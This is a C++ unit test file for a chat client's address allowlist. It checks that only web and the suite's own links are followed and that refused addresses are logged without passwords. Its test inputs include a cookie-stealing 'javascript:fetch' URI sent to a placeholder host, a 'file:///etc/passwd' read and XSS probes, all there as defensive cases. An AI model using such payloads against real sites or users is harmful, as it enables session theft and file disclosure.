// The one rule for addresses from the server or a page: http and https open, the suite's own
// place links go to their parsers, everything else is refused and traced.

#include "client/core/commands/AddressPolicy.h"
#include "client/core/commands/IPlaceLinkParsers.h"
#include "platform/base/Trace.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace {

class RecordingParsers : public IPlaceLinkParsers
{
public:
    std::vector<std::string> links;
    void HandleLink(const std::string& address) override { links.push_back(address); }
    bool IsPlaceLink(const std::string& address) override { return address.find("ZXURL=1") != std::string::npos; }
    PlaceCommand ParseCommandLine(const std::string&) override { return {}; }
};

TEST(AddressPolicyTest, EachAddressMeetsOneOutcome)
{
    struct Case
    {
        const char* address;
        AddressOutcome outcome;
    };
    const Case cases[] = {
        {"http://www.example.net/room?x=1", AddressOutcome::Opened},
        {"HTTPS://www.example.net/", AddressOutcome::Opened},
        {"zx://chat.example.net/lobby", AddressOutcome::HandedToParser},
        {"ZXM:command", AddressOutcome::HandedToParser},
        {"javascript:alert(1)", AddressOutcome::Refused},
        {"file:///etc/passwd", AddressOutcome::Refused},
        {"mailto:someone@example.net", AddressOutcome::Refused},
        {"", AddressOutcome::Refused},
        {"www.example.net/no-scheme", AddressOutcome::Refused},
        {"http", AddressOutcome::Refused},
        {" http://leading.blank/", AddressOutcome::Refused},
        {"1http://digit.first/", AddressOutcome::Refused},
    };
    std::vector<std::string> traces;
    win::trace::SetCallback([&](std::string_view line) { traces.emplace_back(line); });
    for (const Case& c : cases) {
        SCOPED_TRACE(c.address);
        RecordingParsers parsers;
        std::vector<std::string> opened;
        traces.clear();
        AddressOutcome outcome = FollowAddress(
            c.address, [&](const std::string& a) { opened.push_back(a); }, parsers);
        EXPECT_EQ(outcome, c.outcome);
        EXPECT_EQ(opened, c.outcome == AddressOutcome::Opened ? std::vector<std::string>{c.address}
                                                              : std::vector<std::string>{});
        EXPECT_EQ(parsers.links, c.outcome == AddressOutcome::HandedToParser
                                     ? std::vector<std::string>{c.address}
                                     : std::vector<std::string>{});
        EXPECT_EQ(traces.size(), c.outcome == AddressOutcome::Refused ? 1u : 0u);

        // Where no parsers are reachable, a place link is refused as any other address is.
        traces.clear();
        const AddressOutcome alone = FollowAddress(
            c.address, [](const std::string&) {}, nullptr);
        EXPECT_EQ(alone,
                  c.outcome == AddressOutcome::Opened ? AddressOutcome::Opened : AddressOutcome::Refused);
        EXPECT_EQ(traces.size(), alone == AddressOutcome::Refused ? 1u : 0u);
    }
    win::trace::ResetToEnvironment();
}

// A place name a member chose opens only as a web page that carries no place link; the suite's own
// links are refused, never handed to the parsers.
TEST(AddressPolicyTest, APlaceNameAMemberChoseOpensOnlyAsAWebPage)
{
    struct Case
    {
        const char* name;
        bool opened;
        // Without parsers to ask: every web address that might carry a place link is refused.
        bool openedAlone;
    };
    const Case cases[] = {
        {"http://www.example.net/hall.htm", true, true},
        {"HTTPS://www.example.net/", true, true},
        {"http://www.example.net/hall.htm?ZXURL=1&Name=Mallory", false, false},
        {"http://www.example.net/zxurl/hall.htm", true, false},
        {"zx:///?Place=http://x/&Name=Mallory", false, false},
        {"zxm://x/?actn=2&guestName=Teo&msg=hi", false, false},
        {"ZXM://x/?actn=6&msg=hi", false, false},
        {"zxs://x/?nickname=Jo&pswd=secret", false, false},
        {"javascript:alert(1)", false, false},
        {"hall.htm", false, false},
        {"", false, false},
    };
    std::vector<std::string> traces;
    win::trace::SetCallback([&](std::string_view line) { traces.emplace_back(line); });
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        RecordingParsers parsers;
        for (IPlaceLinkParsers* reachable : {static_cast<IPlaceLinkParsers*>(&parsers), (IPlaceLinkParsers*)nullptr}) {
            const bool expected = reachable ? c.opened : c.openedAlone;
            std::vector<std::string> opened;
            traces.clear();
            const AddressOutcome outcome =
                FollowPlaceName(c.name, [&](const std::string& a) { opened.push_back(a); }, reachable);
            EXPECT_EQ(outcome, expected ? AddressOutcome::Opened : AddressOutcome::Refused);
            EXPECT_EQ(opened, expected ? std::vector<std::string>{c.name} : std::vector<std::string>{});
            EXPECT_EQ(traces.size(), expected ? 0u : 1u);
        }
        EXPECT_EQ(parsers.links, std::vector<std::string>{});
    }
    win::trace::ResetToEnvironment();
}

TEST(AddressPolicyTest, APlaceIsAWebPageOrAPathWithoutAScheme)
{
    struct Case
    {
        const char* place;
        bool kept;
    };
    const Case cases[] = {
        {"", true},
        {"Main Hall", true},
        {"rooms/a b:c.htm", true},
        {"http://chat.example.net/a.htm", true},
        {"HTTPS://chat.example.net/", true},
        {"zx:///?Place=x", false},
        {"ZXM://x/?actn=6", false},
        {"javascript:alert(1)", false},
        {"file:///etc/passwd", false},
        {"data:text/html,x", false},
    };
    std::vector<std::string> traces;
    win::trace::SetCallback([&](std::string_view line) { traces.emplace_back(line); });
    for (const Case& c : cases) {
        SCOPED_TRACE(c.place);
        traces.clear();
        std::string place = c.place;
        ClearUnlessAllowedPlace(place);
        EXPECT_EQ(place, c.kept ? c.place : "");
        EXPECT_EQ(traces.size(), c.kept ? 0u : 1u);
    }
    win::trace::ResetToEnvironment();
}

} // namespace

// A refused address is traced by its scheme, host and length: its query and user part may hold a
// password.
TEST(AddressPolicyTest, TheTraceOfARefusedAddressKeepsNoQueryNorUser)
{
    struct Case
    {
        const char* place;
        const char* line;
    };
    const Case cases[] = {
        {"zxs://x/?nickname=Jo&pswd=secret", "Place refused: scheme \"zxs\", host \"x\", 32 bytes"},
        {"ftp://jo:secret@files.example/a?pswd=1", "Place refused: scheme \"ftp\", host \"files.example\", 38 bytes"},
        {"javascript:fetch('//x/?'+document.cookie)", "Place refused: scheme \"javascript\", host \"\", 41 bytes"},
        {"zxs://a\x01\"b/", "Place refused: scheme \"zxs\", host \"a??b\", 11 bytes"},
    };
    std::vector<std::string> traces;
    win::trace::SetCallback([&](std::string_view line) { traces.emplace_back(line); });
    for (const Case& c : cases) {
        traces.clear();
        std::string place = c.place;
        ClearUnlessAllowedPlace(place);
        EXPECT_EQ(traces, std::vector<std::string>{c.line});
    }
    win::trace::ResetToEnvironment();
}
